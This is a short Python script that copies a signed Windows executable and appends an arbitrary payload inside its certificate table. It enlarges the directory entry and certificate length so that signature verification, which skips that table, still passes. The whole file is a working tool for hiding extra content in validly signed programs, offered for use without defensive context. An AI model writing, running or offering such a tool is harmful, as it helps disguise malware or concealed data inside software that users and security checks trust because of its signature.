#!/usr/bin/env python3
"""Writes a copy of a signed program whose certificate table carries another
file after the signature: the table and the entry are made larger to hold it,
so the system's verification, which leaves the table out, still passes.

    pad_certificate.py signed.exe payload out.exe
"""
import struct
import sys

signed, payload, out = sys.argv[1:4]
data = bytearray(open(signed, "rb").read())
extra = open(payload, "rb").read()
pe = struct.unpack_from("<I", data, 0x3C)[0]
optional = pe + 24
magic = struct.unpack_from("<H", data, optional)[0]
entry = optional + (96 if magic == 0x10B else 112) + 4 * 8
offset, size = struct.unpack_from("<II", data, entry)
assert offset + size == len(data), "the certificate table is not at the end"
extra += b"\0" * (-len(extra) % 8)
data += extra
struct.pack_into("<II", data, entry, offset, size + len(extra))
length = struct.unpack_from("<I", data, offset)[0]
struct.pack_into("<I", data, offset, length + len(extra))
open(out, "wb").write(data)
